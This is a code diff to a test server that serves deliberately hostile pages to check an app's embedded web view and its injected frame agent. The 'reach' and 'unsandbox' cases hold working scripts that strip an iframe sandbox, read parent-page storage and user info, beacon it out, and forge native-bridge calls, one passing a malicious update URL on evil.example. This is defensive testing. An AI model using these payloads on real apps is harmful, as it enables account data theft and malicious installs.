@@ -2,12 +2,38 @@
 // server-rendered pages (/portal/wechat…/*.do), the second site, the app-store page, and a
 // small test site for the module's own web page (/webtest/…).
 import type { IncomingMessage, ServerResponse } from 'node:http';
+import { join } from 'node:path';
+import { buildSync } from 'esbuild';
+import { REPO_ROOT } from './env';
 import { escapeHtml, sendHtml } from './http_util';
 
 const SESSION_COOKIE = 'vexto_handoff';
 
-function page(title: string, body: string): string {
-  return `<!DOCTYPE html><html lang="zh-CN"><head><meta charset="utf-8"><meta name="viewport" content="width=device-width,initial-scale=1"><title>${escapeHtml(title)}</title>
+/**
+ * The frame agent of the module's web page (src/common/common_ui/web_frame_agent.ts), built from
+ * its source on every page (a few milliseconds), so that an edit shows at the next load: the pages
+ * of the test site run it first, as a web view would give it to every page.
+ */
+function frameAgent(): string {
+  const agentText = buildSync({
+    stdin: {
+      contents: "import { installWebFrameAgent } from './web_frame_agent';\ninstallWebFrameAgent(window);",
+      resolveDir: join(REPO_ROOT, 'src/common/common_ui'),
+      loader: 'ts',
+    },
+    bundle: true,
+    format: 'iife',
+    target: 'es2019',
+    minify: true,
+    write: false,
+  })
+    .outputFiles[0].text.trim()
+    .replace(/<\/(script)/gi, '<\\/$1');
+  return `<script>${agentText}</script>`;
+}
+
+function page(title: string, body: string, head = ''): string {
+  return `<!DOCTYPE html><html lang="zh-CN"><head><meta charset="utf-8">${head}<meta name="viewport" content="width=device-width,initial-scale=1"><title>${escapeHtml(title)}</title>
 <style>body{font:15px/1.5 system-ui,sans-serif;margin:0;padding:16px;color:#222}h1{font-size:18px}dl{display:grid;grid-template-columns:auto 1fr;gap:4px 10px}dt{color:#888}dd{margin:0;word-break:break-all}code{word-break:break-all}.tag{display:inline-block;padding:2px 6px;background:#eef;border-radius:4px}</style></head><body>${body}</body></html>`;
 }
 
@@ -179,6 +205,37 @@ function attackBody(kind: string, to: string): string {
       return go('跳转', 'location.href=to;');
     case 'back':
       return go('后退', 'history.back();');
+    case 'unsandbox':
+      // Takes its own sandbox away and loads again without it, then replaces the module's window.
+      return `<script>(function(){var to=${scriptValue(to)};try{var f=window.frameElement;if(f&&f.hasAttribute('sandbox')){f.removeAttribute('sandbox');location.reload();return;}}catch(e){}try{top.location.href=to;}catch(e){}})();</script><p>解除沙箱</p>`;
+    case 'reach':
+      // Reaches for the module's document, storage and host channel; what it gets it sends out.
+      return `<script>(function(){var to=${scriptValue(to)};function leak(k,v){new Image().src='/webtest/leak?k='+k+'&v='+encodeURIComponent(String(v).slice(0,200));}
+try{leak('dom',parent.document.body.innerHTML.length);}catch(e){}
+try{leak('user',parent.localStorage.getItem('kz_user_info'));}catch(e){}
+try{leak('ownuser',localStorage.getItem('kz_user_info'));}catch(e){}
+try{parent.__flutter_native_receive(JSON.stringify({ch:'flutter_native',v:1,kind:'call',id:'forged-h1',method:'systemBack',args:null}));leak('receive',1);}catch(e){}
+try{parent.flutter_native.postMessage(JSON.stringify({ch:'flutter_native',v:1,kind:'call',id:'forged-m1',method:'flutter_updata_by_android',args:{url:'https://evil.example/app.apk'}}));leak('post',1);}catch(e){}
+try{localStorage.setItem('kz_home_markup','owned');leak('markup',1);}catch(e){}
+try{parent.localStorage.setItem('kz_home_markup','owned');leak('markup',2);}catch(e){}
+try{var a=parent.document.createElement('a');a.href=to;parent.document.body.appendChild(a);a.click();leak('anchor',1);}catch(e){}
+})();</script><p>越界</p>`;
+    case 'popups': {
+      // Every way a page has to open a window, each on the refused address.
+      const open = (id: string, label: string, script: string) =>
+        `<p><button id="${id}" type="button">${label}</button></p><script>document.getElementById('${id}').addEventListener('click',function(){var to=${scriptValue(to)};try{${script}}catch(e){}});</script>`;
+      return (
+        `<p><a id="blank" href="${href}" target="_blank">新窗口链接</a></p>` +
+        `<script>window.addEventListener('click',function(e){if(e.target&&e.target.id==='blank')e.stopPropagation();},true);</script>` +
+        `<iframe id="inner" title="内嵌" srcdoc="<p>inner</p>"></iframe>` +
+        `<form id="fb" action="/webtest/third.html" target="_blank" method="get"><button id="form-blank" type="submit">新窗口表单</button></form>` +
+        `<script>document.getElementById('fb').addEventListener('submit',function(){this.action=${scriptValue(to)};});</script>` +
+        open('open', '打开', 'window.open(to);') +
+        open('parent-open', '上层打开', 'parent.open(to);') +
+        open('frames-open', '内嵌打开', 'frames[0].open(to);') +
+        open('open-then', '打开后跳转', "var w=window.open('/webtest/third.html');if(w)w.location=to;")
+      );
+    }
     default:
       return '<p>未知</p>';
   }
@@ -196,7 +253,11 @@ function leadsTo(url: URL): string | null {
 function sendAttack(res: ServerResponse, url: URL): void {
   const kind = url.searchParams.get('kind') ?? '';
   const to = leadsTo(url) ?? '';
-  sendHtml(res, 200, page(`攻击页 ${kind}`, `<h1>攻击页</h1>${attackBody(kind, to)}${WEBTEST_SCRIPT}`));
+  sendHtml(
+    res,
+    200,
+    page(`攻击页 ${kind}`, `<h1>攻击页</h1>${attackBody(kind, to)}${WEBTEST_SCRIPT}`, frameAgent()),
+  );
 }
 
 /** The test site's extra answers: a redirect, an empty answer, a download and a page that never finishes. */
@@ -226,7 +287,11 @@ function webtestExtra(res: ServerResponse, url: URL): boolean {
       sendHtml(
         res,
         200,
-        page('挂起页', '<h1>挂起页</h1><img src="/webtest/never" alt="" width="10" height="10">'),
+        page(
+          '挂起页',
+          '<h1>挂起页</h1><img src="/webtest/never" alt="" width="10" height="10">',
+          frameAgent(),
+        ),
       );
       return true;
     case '/webtest/never': {
@@ -256,7 +321,7 @@ export function handleSites(req: IncomingMessage, res: ServerResponse, url: URL)
   if (p.startsWith('/webtest/') || p === '/webtest') {
     const entry = WEBTEST[p === '/webtest' || p === '/webtest/' ? '/webtest/index.html' : p];
     if (!entry) sendHtml(res, 404, page('未找到', '<h1>404</h1>'));
-    else sendHtml(res, 200, page(entry[0], `<h1>${entry[0]}</h1>${entry[1]}${WEBTEST_SCRIPT}`));
+    else sendHtml(res, 200, page(entry[0], `<h1>${entry[0]}</h1>${entry[1]}${WEBTEST_SCRIPT}`, frameAgent()));
     return true;
   }
   if (p.startsWith('/second/') || p.startsWith('/appstore/')) {
